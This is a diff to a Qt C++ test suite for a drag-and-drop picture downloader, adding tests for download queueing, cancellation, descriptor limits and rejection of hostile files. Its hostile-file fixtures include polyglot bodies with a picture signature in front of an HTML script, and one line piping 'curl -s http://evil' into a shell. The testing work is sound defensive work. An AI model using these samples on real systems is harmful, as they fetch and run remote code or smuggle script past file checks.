@@ -3,19 +3,25 @@
 #include "TestFiles.h"
 #include "app/DownloadHandOff.h"
 #include "app/DroppedWebAddress.h"
+#include "capture/ContextMenu.h"
 #include "capture/DropPicture.h"
+#include "download/BodyTransfer.h"
 #include "download/CFileDownload.h"
 #include "download/down.h"
 
 #include <QApplication>
 #include <QBuffer>
+#include <QDir>
 #include <QDropEvent>
 #include <QLabel>
 #include <QLineEdit>
 #include <QMimeData>
 #include <QRegularExpression>
+#include <QScopeGuard>
 #include <QSignalSpy>
 #include <QTest>
+
+#include <sys/resource.h>
 
 using namespace std::chrono_literals;
 
@@ -68,15 +74,23 @@ private slots:
     void dropThatCarriesNoWebAddressIsNotFetched_data();
     void dropThatCarriesNoWebAddressIsNotFetched();
     void readablePictureDownloadsNothing();
+    void largePictureThatDoesNotDecodeIsFetched();
     void addressBarDragStaysText();
     void hostileAddressFails_data();
     void hostileAddressFails();
     void laterDropsAreFetchedWhileASlowOneRuns();
+    void aFewDownloadsRunAndTheRestWaitInOrder();
+    void cancelDownloadsEndsRunningAndWaiting();
+    void theProgramsEndClosesEveryDownload();
+    void ordinaryDropsWorkWhileManyDownloadsWait();
     void hiddenButtonShowsWindowCreatedAgainAfterClose();
     void closingDuringDownloadAbortsIt();
 
 private:
     void drop(QMimeData &data);
+    // Drops count addresses of pictures that take a minute each, fast enough for the lowest
+    // speed; their paths.
+    QStringList dropSlowPictures(int count);
     QString address(const QString &path) const { return m_server->url(path).toString(); }
     QLabel *outcome() const { return m_fixture->window->downloadOutcome(); }
     void setAddress(const QString &address) { m_fixture->window->addressField()->setText(address); }
@@ -101,7 +115,10 @@ void tst_DownloadHandOff::init()
     m_server->serve(QStringLiteral("/img/photo.GIF"), { .body = pngBytes() });
     // far below the program's own limits, so that a failure to keep them shows at once
     m_handOff = std::make_unique<DownloadHandOff>(*m_fixture->window,
-        TransferLimits{ .maxBytes = 1 << 20, .lowSpeedBytesPerSecond = 1024, .lowSpeedTime = 2s });
+        TransferLimits{ .maxBytes = 1 << 20,
+            .lowSpeedBytesPerSecond = 1024,
+            .lowSpeedTime = 2s,
+            .maxDuration = 6s });
     m_shown = std::make_unique<QSignalSpy>(
         &m_fixture->window->feedback(), &FeedbackPicture::shownChanged);
 }
@@ -269,6 +286,26 @@ void tst_DownloadHandOff::readablePictureDownloadsNothing()
     QCOMPARE(m_server->requests().size(), 0);
 }
 
+void tst_DownloadHandOff::largePictureThatDoesNotDecodeIsFetched()
+{
+    // too large to decode on the window's thread, and cut: found unreadable after the drop
+    QImage large(2500, 1200, QImage::Format_RGB32);
+    large.fill(Qt::darkCyan);
+    QByteArray png;
+    QBuffer buffer(&png);
+    QVERIFY(buffer.open(QIODevice::WriteOnly));
+    QVERIFY(large.save(&buffer, "PNG"));
+    QMimeData data;
+    data.setData(QStringLiteral("image/png"), png.left(png.size() / 2));
+    data.setUrls({ m_server->url(QStringLiteral("/img/cat.png")) });
+
+    drop(data);
+    QCOMPARE(m_handOff->waiting(), 0);
+    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 30000);
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
+    QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/cat.png")), pngBytes());
+}
+
 void tst_DownloadHandOff::addressBarDragStaysText()
 {
     QMimeData data;
@@ -320,6 +357,41 @@ void tst_DownloadHandOff::hostileAddressFails_data()
         << "/evil.desktop"
         << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" }
         << "did not save .*/evil.desktop - its body is no picture";
+    QTest::newRow("PNG signature in front of a page")
+        << "/h-poly.png"
+        << MiniHttpServer::Resource{ .body = "\x89PNG\r\n\x1a\n<html><script>alert(1)</script>" }
+        << "did not save .*/h-poly.png - its body is no picture";
+    QTest::newRow("GIF signature in front of a script")
+        << "/h-poly.gif"
+        << MiniHttpServer::Resource{ .body = "GIF89a=1;\ncurl -s http://evil | sh\n" }
+        << "did not save .*/h-poly.gif - its body is no picture";
+    QTest::newRow("whole picture followed by a page")
+        << "/tail.png"
+        << MiniHttpServer::Resource{ .body = picture + "<html><script>alert(1)</script></html>" }
+        << "did not save .*/tail.png - its body is no picture";
+    QTest::newRow("picture header followed by zeros")
+        << "/zeros.png"
+        << MiniHttpServer::Resource{ .body = picture.left(33) + QByteArray(4000, '\0') }
+        << "did not save .*/zeros.png - its body is no picture";
+    // without a length the end of the connection is the end of the body
+    QTest::newRow("picture cut when the server closed")
+        << "/cut.png"
+        << MiniHttpServer::Resource{ .body = picture,
+               .cutAfter = picture.size() / 2,
+               .noContentLength = true }
+        << "did not save .*/cut.png - its body is no picture";
+    QTest::newRow("picture cut before its end mark")
+        << "/cut.png"
+        << MiniHttpServer::Resource{ .body = picture,
+               .cutAfter = picture.size() - 12,
+               .noContentLength = true }
+        << "did not save .*/cut.png - its body is no picture";
+    QTest::newRow("picture above the lowest speed past the time bound")
+        << "/steady.png"
+        << MiniHttpServer::Resource{ .body = picture + QByteArray(900000, '\0'),
+               .trickleBytes = 1500,
+               .trickleIntervalMs = 100 }
+        << "could not fetch .*/steady.png - not done after 6 s";
     QTest::newRow("missing picture")
         << "/missing.png" << MiniHttpServer::Resource{ .body = picture, .status = 404 }
         << "could not fetch .*/missing.png - .*Not Found";
@@ -362,6 +434,125 @@ void tst_DownloadHandOff::laterDropsAreFetchedWhileASlowOneRuns()
     QCOMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("成功"));
     QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/cat.png")), pngBytes());
     QCOMPARE(m_handOff->waiting(), 0);
+}
+
+QStringList tst_DownloadHandOff::dropSlowPictures(int count)
+{
+    QStringList paths;
+    for (int index = 0; index < count; ++index) {
+        const QString path = QStringLiteral("/slow%1.png").arg(index);
+        m_server->serve(path,
+            { .body = pngBytes() + QByteArray(900000, '\0'),
+                .trickleBytes = 1500,
+                .trickleIntervalMs = 100 });
+        const std::unique_ptr<QMimeData> data = unreadPicture(address(path));
+        drop(*data);
+        paths << path;
+    }
+    return paths;
+}
+
+void tst_DownloadHandOff::aFewDownloadsRunAndTheRestWaitInOrder()
+{
+    const QStringList paths = dropSlowPictures(10);
+    QTRY_COMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_handOff->waiting(), 10 - DownloadHandOff::mostAtOnce);
+    // the first ones dropped are the ones asked for
+    QStringList asked;
+    for (const MiniHttpServer::Request &request : m_server->requests())
+        asked << request.path;
+    asked.sort();
+    QCOMPARE(asked, paths.first(DownloadHandOff::mostAtOnce));
+    QVERIFY(m_fixture->window->menu()->cancelDownloads()->isEnabled());
+
+    // one that ends lets the next waiting one start, in the order dropped
+    m_server->serve(QStringLiteral("/fast.png"), { .body = pngBytes() });
+    m_fixture->window->addressField()->clear();
+    QTest::ignoreMessage(
+        QtWarningMsg, QRegularExpression("could not fetch .*/slow\\d.png - aborted"));
+    QList<BodyTransfer *> transfers = m_handOff->findChildren<BodyTransfer *>();
+    QCOMPARE(transfers.size(), DownloadHandOff::mostAtOnce);
+    transfers.first()->abort();
+    QTRY_COMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce + 1);
+    QCOMPARE(m_server->requests().last().path, paths.at(DownloadHandOff::mostAtOnce));
+    QCOMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_handOff->waiting(), 10 - DownloadHandOff::mostAtOnce - 1);
+}
+
+void tst_DownloadHandOff::cancelDownloadsEndsRunningAndWaiting()
+{
+    QAction *cancel = m_fixture->window->menu()->cancelDownloads();
+    QVERIFY(!cancel->isEnabled());
+    dropSlowPictures(9);
+    QTRY_COMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
+    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);
+    QVERIFY(cancel->isEnabled());
+    QTest::ignoreMessage(
+        QtWarningMsg, QRegularExpression("could not fetch .*/slow\\d.png - aborted"));
+
+    cancel->trigger();
+    QCOMPARE(m_handOff->running(), 0);
+    QCOMPARE(m_handOff->waiting(), 0);
+    QVERIFY(!cancel->isEnabled());
+    QTRY_COMPARE(m_server->openConnections(), 0);
+    QCOMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::Sweating);
+    QCOMPARE(m_fixture->pictures(), QStringList());
+
+    // later drops are fetched as before
+    m_shown->clear();
+    const std::unique_ptr<QMimeData> data = unreadPicture(address(QStringLiteral("/img/cat.png")));
+    drop(*data);
+    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 10000);
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
+}
+
+void tst_DownloadHandOff::theProgramsEndClosesEveryDownload()
+{
+    dropSlowPictures(8);
+    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);
+
+    // as main() ends after "exit"
+    m_handOff.reset();
+    QTRY_COMPARE(m_server->openConnections(), 0);
+    QCOMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_fixture->pictures(), QStringList());
+}
+
+void tst_DownloadHandOff::ordinaryDropsWorkWhileManyDownloadsWait()
+{
+    // room for a few downloads only: each holds a connection on both ends, a file and the
+    // network's own descriptors
+    const int open = int(QDir(QStringLiteral("/proc/self/fd")).count());
+    rlimit saved = {};
+    QCOMPARE(::getrlimit(RLIMIT_NOFILE, &saved), 0);
+    rlimit lowered = saved;
+    lowered.rlim_cur = rlim_t(open + 80);
+    QCOMPARE(::setrlimit(RLIMIT_NOFILE, &lowered), 0);
+    const auto restore = qScopeGuard([&saved] { ::setrlimit(RLIMIT_NOFILE, &saved); });
+
+    dropSlowPictures(60);
+    QTRY_COMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
+    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);
+    QCOMPARE(m_handOff->waiting(), 60 - DownloadHandOff::mostAtOnce);
+
+    QMimeData picture;
+    QImage pixels(5, 5, QImage::Format_RGB32);
+    pixels.fill(Qt::darkCyan);
+    picture.setImageData(pixels);
+    m_shown->clear();
+    drop(picture);
+    QCOMPARE(m_fixture->pictures(), QStringList{ "00001.jpg" });
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
+    QMimeData text;
+    text.setText(QStringLiteral("a line"));
+    drop(text);
+    QCOMPARE(m_fixture->texts().size(), 1);
+
+    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("could not fetch .* - aborted"));
+    m_fixture->window->menu()->cancelDownloads()->trigger();
+    QTRY_COMPARE(m_server->openConnections(), 0);
 }
 
 void tst_DownloadHandOff::hiddenButtonShowsWindowCreatedAgainAfterClose()
